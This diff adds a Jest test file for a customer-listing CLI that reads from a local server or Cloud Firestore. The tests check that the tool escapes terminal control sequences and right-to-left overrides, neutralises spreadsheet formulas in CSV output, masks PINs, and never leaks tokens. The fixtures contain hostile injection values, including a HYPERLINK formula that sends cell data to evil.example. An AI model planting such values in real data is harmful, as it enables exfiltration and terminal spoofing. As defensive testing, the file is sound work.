@@ -1,0 +1,451 @@
+// `npm run clientes` as an operator runs it: against the local server, its file, and a stand-in
+// on the loopback that answers as Cloud Firestore and Google's token endpoint do, with a
+// throw-away service-account key. No request leaves the machine.
+import { spawn } from 'node:child_process';
+import fs from 'node:fs';
+import net from 'node:net';
+import path from 'node:path';
+import { HEAP_BYTES_PER_DOCUMENT, measureListingHeap } from './clientes_heap';
+import { csvCell, visible } from './clientes_print';
+import {
+  type CloudDoc,
+  makeServiceAccount,
+  type SeenRequest,
+  type StandIn,
+  startCloudStandIn,
+  writeKeyFile,
+} from './cloud_stand_in';
+import { ownerTokenFile } from './owner';
+import type { FirestoreServer } from './server';
+import {
+  CLIENTE,
+  clienteWrite,
+  commit,
+  owner,
+  removeTempDirs,
+  restFields,
+  startTestServer,
+  tempDir,
+} from './test-support';
+
+const ROOT = path.join(__dirname, '..');
+const GUARD = path.join(__dirname, 'loopback_only.cjs');
+const PIN = 'Q7#z';
+// What anonymous clients may have written: terminal escapes, a right-to-left override, formulas.
+const HOSTILE = {
+  ...CLIENTE,
+  numeroIndicador: '\u001b]0;owned\u0007\u001b[2J',
+  numero: '+5511987654321',
+  nome: 'Ana\u202eoãJ',
+  email: '=HYPERLINK("https://evil.example/?"&A1,"ver")',
+  pin: PIN,
+};
+// Raw control and format characters; the line ends of the output itself aside.
+const RAW_UNSAFE = /[\u0000-\u0009\u000b-\u000c\u000e-\u001f\u007f-\u009f]|\p{Cf}/u;
+
+jest.setTimeout(60_000);
+afterAll(removeTempDirs);
+
+interface Run {
+  code: number | null;
+  stdout: string;
+  stderr: string;
+}
+
+// Nothing of this machine's own Google, Firebase or Firestore settings reaches the command.
+type Env = Record<string, string | undefined>;
+const CLEAN_ENV: Env = Object.fromEntries(
+  Object.entries(process.env).filter(
+    ([k]) => !/^(GOOGLE_|FIREBASE_|FIRESTORE_|CLOUDSDK_|GCE_METADATA|METADATA_SERVER)/.test(k),
+  ),
+);
+
+async function run(args: string[], env: Env): Promise<Run> {
+  const child = spawn(
+    process.execPath,
+    ['--require', GUARD, '--import', 'tsx', 'firestore-server/clientes.ts', ...args],
+    {
+      cwd: ROOT,
+      env: { ...CLEAN_ENV, ...env } as NodeJS.ProcessEnv,
+      stdio: ['ignore', 'pipe', 'pipe'],
+    },
+  );
+  let stdout = '';
+  let stderr = '';
+  child.stdout.on('data', (c: Buffer) => (stdout += c.toString()));
+  child.stderr.on('data', (c: Buffer) => (stderr += c.toString()));
+  const code = await new Promise<number | null>((resolve) => child.on('close', resolve));
+  // Whatever else the test checks: nothing tried to leave the loopback.
+  expect(stderr).not.toContain('loopback-only guard');
+  return { code, stdout, stderr };
+}
+
+// A loopback port where nothing listens.
+async function closedPort(): Promise<number> {
+  const server = net.createServer();
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const { port } = server.address() as net.AddressInfo;
+  await new Promise((resolve) => server.close(resolve));
+  return port;
+}
+
+const lastLine = (text: string) => text.trimEnd().split('\n').pop()!;
+const tableIds = (out: string) =>
+  out
+    .split('\n')
+    .slice(2, -2)
+    .map((line) => line.split(' | ')[0].trim());
+
+describe('texts as they are printed', () => {
+  test.each([
+    ['an escape sequence that sets the title', '\u001b]0;t\u0007Ana', '\\u001b]0;t\\u0007Ana'],
+    ['a C1 control (CSI)', 'a\u009b2Jb', 'a\\u009b2Jb'],
+    ['DEL', 'a\u007f', 'a\\u007f'],
+    ['a right-to-left override', 'Ana\u202egpj.exe', 'Ana\\u202egpj.exe'],
+    ['zero-width and byte-order marks', '\u200bA\ufeff', '\\u200bA\\ufeff'],
+    ['a tag character beyond the BMP', 'A\u{e0041}', 'A\\u{e0041}'],
+    ['line breaks and tabs, by name', 'a\nb\r\tc', 'a\\nb\\r\\tc'],
+    ['accents, an emoji and a plus as they are', 'João Ñandú 😀 +55', 'João Ñandú 😀 +55'],
+  ])('%s', (_, text, shown) => {
+    expect(visible(text)).toBe(shown);
+  });
+
+  test.each([
+    ['=HYPERLINK("https://x.example","y")', `"'=HYPERLINK(""https://x.example"",""y"")"`],
+    ['+5511987654321', `"'+5511987654321"`],
+    ['-2+3', `"'-2+3"`],
+    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
+    ['\t=1', `"'\\t=1"`],
+    ['\r=1', `"'\\r=1"`],
+    ['a=b;=c', '"a=b;=c"'],
+    ['Silva, "Zé"', '"Silva, ""Zé"""'],
+    ['', '""'],
+  ])('the CSV cell of %j', (text, cell) => {
+    expect(csvCell(text)).toBe(cell);
+  });
+});
+
+describe('from the local server and its file', () => {
+  let server: FirestoreServer;
+  const dataFile = path.join(tempDir(), 'data.sqlite');
+
+  beforeAll(async () => {
+    server = await startTestServer(dataFile);
+    // Through the owner path: the rules for the app's writes play no part in what is shown.
+    const writes = [clienteWrite('hostil', restFields(HOSTILE))];
+    expect((await commit(server, writes, owner(server))).status).toBe(200);
+  });
+  afterAll(() => server.close());
+
+  const env = () => ({
+    FIRESTORE_HOST: '127.0.0.1',
+    FIRESTORE_PORT: String(server.port),
+    FIRESTORE_DATA: dataFile,
+  });
+
+  test.each([
+    ['the server, a table', [], false],
+    ['the server, CSV', ['--csv'], true],
+    ['the file, a table', ['--data', dataFile], false],
+    ['the file, CSV', ['--data', dataFile, '--csv'], true],
+  ])('%s: nothing raw, no formula', async (_, args, csv) => {
+    const { code, stdout } = await run(args as string[], env());
+    expect(code).toBe(0);
+    expect(stdout).not.toMatch(RAW_UNSAFE);
+    expect(stdout).toContain('Ana\\u202eoãJ');
+    expect(stdout).toContain('\\u001b]0;owned\\u0007\\u001b[2J');
+    if (csv) {
+      expect(stdout).toContain(`"'=HYPERLINK(""https://evil.example/?""&A1,""ver"")"`);
+      expect(stdout).toContain(`"'+5511987654321"`);
+    }
+    expect(stdout).not.toContain(PIN);
+  });
+});
+
+// Served in id order; the listing must come out in createTime order, ties by id.
+const DOCS: CloudDoc[] = [
+  ['alpha', '2026-03-02T00:00:00Z'],
+  ['bravo', '2026-03-01T00:00:00.000001Z'],
+  ['charlie', '2026-03-01T00:00:00Z'],
+  ['delta', '2026-03-03T00:00:00.5Z'],
+  ['echo', '2026-03-02T00:00:00.000Z'],
+  ['foxtrot', '2026-03-01T12:00:00.123456789Z'],
+  ['golf', '2026-03-02T23:59:59.999999Z'],
+].map(([id, createTime]) => ({
+  id,
+  createTime,
+  fields: restFields(id === 'foxtrot' ? HOSTILE : { ...CLIENTE, nome: id, pin: PIN }),
+}));
+const IN_TIME_ORDER = ['charlie', 'bravo', 'foxtrot', 'alpha', 'echo', 'golf', 'delta'];
+
+describe('from Cloud Firestore', () => {
+  const dir = tempDir();
+  const account = makeServiceAccount();
+  let standIn: StandIn;
+  let cloudEnv: Record<string, string>;
+  // A local server's owner token, which must never reach the cloud.
+  const localData = path.join(dir, 'local.sqlite');
+  const localToken = 'local-owner-token-never-for-the-cloud';
+
+  beforeAll(async () => {
+    fs.writeFileSync(ownerTokenFile(localData), localToken, { mode: 0o600 });
+    standIn = await startCloudStandIn({
+      account,
+      maxPageSize: 3,
+      acceptTokens: [localToken],
+      projects: {
+        'trelvo-prod': { documents: DOCS },
+        'trelvo-denied': { refuse: 'permission' },
+        'trelvo-gone': { refuse: 'no-such-project' },
+        'trelvo-revoked': { refuse: 'token' },
+      },
+    });
+    const key = writeKeyFile(path.join(dir, 'key.json'), account, standIn.tokenUrl);
+    cloudEnv = {
+      GOOGLE_APPLICATION_CREDENTIALS: key,
+      CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: `${standIn.url}/`,
+      // The metadata server's probe, made when no other credentials are found, stays here too.
+      GCE_METADATA_HOST: new URL(standIn.url).host,
+      HOME: dir,
+      CLOUDSDK_CONFIG: dir,
+      FIRESTORE_DATA: localData,
+    };
+  });
+  afterAll(() => standIn.close());
+
+  // The command's run and the requests the stand-in saw meanwhile.
+  async function runSeen(args: string[], env: Env = {}) {
+    const before = standIn.requests.length;
+    const result = await run(args, { ...cloudEnv, ...env });
+    const seen = standIn.requests.slice(before);
+    // Neither the key nor a token is ever shown, whatever happened.
+    for (const secret of [account.privateKey.split('\n')[1], localToken, ...standIn.issued]) {
+      expect(result.stdout + result.stderr).not.toContain(secret);
+    }
+    return { ...result, seen, lists: seen.filter((r) => r.path.includes('/documents/')) };
+  }
+  const bearerOfIssued = (r: SeenRequest) =>
+    standIn.issued.map((t) => `Bearer ${t}`).includes(r.authorization ?? '');
+
+  test('every page, oldest first, with the token of the key file, PIN masked', async () => {
+    const { code, stdout, stderr, seen, lists } = await runSeen(['--project', 'trelvo-prod']);
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
+    expect(lastLine(stdout)).toBe('7 documents in Clientes');
+    expect(stdout).not.toContain(PIN);
+    expect(stdout).not.toMatch(RAW_UNSAFE);
+    expect(stdout).toContain('Ana\\u202eoãJ');
+    expect(seen.filter((r) => r.path === '/token')).toHaveLength(1);
+    expect(lists.map((r) => new URL(r.path, standIn.url).searchParams.get('pageToken'))).toEqual([
+      null,
+      '3',
+      '6',
+    ]);
+    expect(lists.every(bearerOfIssued)).toBe(true);
+    expect(stderr).toMatch(/3 documents read\n.*6 documents read\n.*7 documents read\n/);
+  });
+
+  test('CSV, from FIREBASE_PROJECT_ID, with the PIN: formulas neutralised', async () => {
+    const { code, stdout } = await runSeen(['--csv', '--show-pin'], {
+      FIREBASE_PROJECT_ID: 'trelvo-prod',
+    });
+    expect(code).toBe(0);
+    const lines = stdout.split('\r\n');
+    expect(lines.slice(1, -1).map((l) => l.split(',')[0])).toEqual(
+      IN_TIME_ORDER.map((id) => `"${id}"`),
+    );
+    expect(stdout).not.toMatch(RAW_UNSAFE);
+    expect(lines[3]).toBe(
+      [
+        'foxtrot',
+        '2026-03-01T12:00:00.123456789Z',
+        '\\u001b]0;owned\\u0007\\u001b[2J',
+        "'+5511987654321",
+        'Ana\\u202eoãJ',
+        `'=HYPERLINK(""https://evil.example/?""&A1,""ver"")`,
+        CLIENTE.pais,
+        CLIENTE.moeda,
+        PIN,
+      ]
+        .map((cell) => `"${cell}"`)
+        .join(','),
+    );
+  });
+
+  test.each([
+    ['2026-03-02T00:00:00Z', ['golf', 'delta']],
+    ['2026-03-02T01:00:00+01:00', ['golf', 'delta']],
+    ['2026-03-01T00:00:00.0000005Z', ['bravo', 'foxtrot', 'alpha', 'echo', 'golf', 'delta']],
+    ['2026-03-04T00:00:00Z', []],
+  ])('--since %s keeps what was created after it', async (since, ids) => {
+    const { code, stdout, stderr } = await runSeen(['--project', 'trelvo-prod', '--since', since]);
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(ids);
+    expect(lastLine(stdout)).toBe(
+      `${ids.length} document${ids.length === 1 ? '' : 's'} in Clientes created after ${since}`,
+    );
+    expect(stderr).toContain(`7 documents read, ${ids.length} created after ${since}`);
+  });
+
+  test.each(['2026-02-30T00:00:00Z', 'yesterday', '2026-03-01 00:00:00Z', ''])(
+    '--since %j is refused before anything is asked',
+    async (since) => {
+      const { code, stdout, stderr, seen } = await runSeen([
+        '--project',
+        'trelvo-prod',
+        '--since',
+        since,
+      ]);
+      expect(code).toBe(2);
+      expect(stdout).toBe('');
+      expect(stderr.split('\n')[0]).toBe(
+        `clientes: --since needs an RFC 3339 instant such as 2026-01-31T00:00:00Z, got "${since}"`,
+      );
+      expect(seen).toEqual([]);
+    },
+  );
+
+  test('no credentials: what to run, after a look for a metadata server on the loopback', async () => {
+    const { code, stdout, stderr, seen } = await runSeen(['--project', 'trelvo-prod'], {
+      GOOGLE_APPLICATION_CREDENTIALS: undefined,
+    });
+    expect(code).toBe(1);
+    expect(stdout).toBe('');
+    expect(lastLine(stderr)).toBe(
+      'clientes: no Google Cloud credentials found. Run `gcloud auth application-default login`, ' +
+        'or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.',
+    );
+    // The search for credentials asked the stand-in, not a metadata server out there.
+    expect(seen.map((r) => r.path)).toEqual(['/computeMetadata/v1/instance']);
+  });
+
+  test.each<[string, string[], () => Env | Promise<Env>, string | RegExp]>([
+    [
+      'a key file that is not there',
+      ['--project', 'trelvo-prod'],
+      () => ({ GOOGLE_APPLICATION_CREDENTIALS: '/nonexistent/key.json' }),
+      'clientes: cannot read the key file /nonexistent/key.json named by ' +
+        'GOOGLE_APPLICATION_CREDENTIALS (ENOENT).',
+    ],
+    [
+      'a key Google does not take',
+      ['--project', 'trelvo-prod'],
+      // The account's e-mail with a key pair that Google does not hold.
+      () => ({
+        GOOGLE_APPLICATION_CREDENTIALS: writeKeyFile(
+          path.join(dir, 'other-key.json'),
+          { ...makeServiceAccount(), email: account.email },
+          standIn.tokenUrl,
+        ),
+      }),
+      /^clientes: Google refused the credentials \(invalid_grant: Invalid JWT Signature\.\)\. Run `gcloud auth application-default login` again, or make a new key for the service account\.$/,
+    ],
+    [
+      'a token refused',
+      ['--project', 'trelvo-revoked'],
+      () => ({}),
+      /^clientes: the credentials were refused \(Cloud Firestore at \S+ answered 401 UNAUTHENTICATED: Request had invalid authentication credentials\..*\)\. Run `gcloud auth application-default login` again, or check GOOGLE_APPLICATION_CREDENTIALS\.$/,
+    ],
+    [
+      'permission denied',
+      ['--project', 'trelvo-denied'],
+      () => ({}),
+      /^clientes: permission denied: clientes-reader@trelvo-prod\.iam\.gserviceaccount\.com may not read Cloud Firestore in project trelvo-denied\. Grant it the Cloud Datastore Viewer role \(roles\/datastore\.viewer\)\. \(Cloud Firestore at \S+ answered 403 PERMISSION_DENIED: Missing or insufficient permissions\.\)$/,
+    ],
+    [
+      'a project Google does not know',
+      ['--project', 'trelvo-gone'],
+      () => ({}),
+      /^clientes: project trelvo-gone does not exist or has no Cloud Firestore database \(.* answered 403 PERMISSION_DENIED: Permission denied on resource project trelvo-gone\)\.$/,
+    ],
+    [
+      'a project without a database',
+      ['--project', 'trelvo-none'],
+      () => ({}),
+      /^clientes: project trelvo-none does not exist or has no Cloud Firestore database \(.* answered 404 NOT_FOUND: The database \(default\) does not exist for project trelvo-none .*\)\.$/,
+    ],
+    [
+      'the network unreachable',
+      ['--project', 'trelvo-prod'],
+      async () => ({
+        CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: `http://127.0.0.1:${await closedPort()}/`,
+      }),
+      /^clientes: cannot read from Cloud Firestore at http:\/\/127\.0\.0\.1:\d+: page 1 failed 5 times \(ECONNREFUSED\); 0 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
+    ],
+  ])('%s: one line that says what to do', async (_, args, env, message) => {
+    const { code, stdout, stderr, lists } = await runSeen(args, await env());
+    expect(code).toBe(1);
+    expect(stdout).toBe('');
+    if (typeof message === 'string') expect(lastLine(stderr)).toBe(message);
+    else expect(lastLine(stderr)).toMatch(message);
+    expect(lists.every(bearerOfIssued)).toBe(true);
+  });
+
+  test('a page that fails is tried again, and the listing is whole', async () => {
+    standIn.failPage(2, ['drop', 503]);
+    const { code, stdout, stderr, lists } = await runSeen(['--project', 'trelvo-prod']);
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
+    expect(lists).toHaveLength(5);
+    expect(stderr).toMatch(/page 2 failed \(\w+\), trying again in [\d.]+ s \(try 2 of 5\)/);
+    expect(stderr).toMatch(
+      /page 2 failed \(503 UNAVAILABLE: .*\), trying again in 0\.0 s \(try 3 of 5\)/,
+    );
+  });
+
+  test('a page that keeps failing: how far it got, and no partial listing', async () => {
+    standIn.failPage(3, [503, 503, 503, 503, 503]);
+    const { code, stdout, stderr, lists } = await runSeen(['--project', 'trelvo-prod', '--csv']);
+    expect(code).toBe(1);
+    expect(stdout).toBe('');
+    expect(lists).toHaveLength(2 + 5);
+    expect(lastLine(stderr)).toMatch(
+      /^clientes: cannot read from Cloud Firestore at \S+: page 3 failed 5 times \(503 UNAVAILABLE: The service is currently unavailable\.\); 6 documents had been read\. Nothing was printed\./,
+    );
+  });
+
+  test('the local server gets its owner token, never a Google token', async () => {
+    // An emulator host means the local server, even with a cloud project and a key file set.
+    const { code, stdout, seen } = await runSeen([], {
+      FIREBASE_PROJECT_ID: 'trelvo-prod',
+      FIRESTORE_EMULATOR_HOST: new URL(standIn.url).host,
+      FIRESTORE_PROJECT_ID: 'trelvo-prod',
+    });
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
+    expect(seen.length).toBeGreaterThan(0);
+    expect(seen.every((r) => r.authorization === `Bearer ${localToken}`)).toBe(true);
+  });
+
+  test('a demo- project is the local one', async () => {
+    const { code, stderr, seen } = await runSeen(['--project', 'demo-trelvo-pay'], {
+      FIRESTORE_HOST: '127.0.0.1',
+      FIRESTORE_PORT: new URL(standIn.url).port,
+    });
+    // The stand-in has no such project; what matters is which token it was asked with.
+    expect(code).toBe(1);
+    expect(stderr).toContain(
+      'reading demo-trelvo-pay from the Firestore server at http://127.0.0.1:',
+    );
+    expect(seen.length).toBeGreaterThan(0);
+    expect(seen.every((r) => r.authorization === `Bearer ${localToken}`)).toBe(true);
+  });
+});
+
+describe('a large collection', () => {
+  // This one runs in the test's own process: the same guard, for as long as it runs.
+  let guard: { uninstall: () => void };
+  beforeAll(() => {
+    // eslint-disable-next-line @typescript-eslint/no-require-imports
+    guard = require('./loopback_only.cjs');
+  });
+  afterAll(() => guard.uninstall());
+
+  test('the heap stays within the bound per document over 50,000 documents', async () => {
+    const figures = await measureListingHeap(50_000);
+    // A sample at every page and while the table is printed.
+    expect(figures.samples).toBeGreaterThan(50 + 10);
+    expect(figures.outputBytes).toBeGreaterThan(50_000 * 150);
+    expect(figures.peakBytes).toBeLessThan(50_000 * HEAP_BYTES_PER_DOCUMENT);
+  }, 120_000);
+});
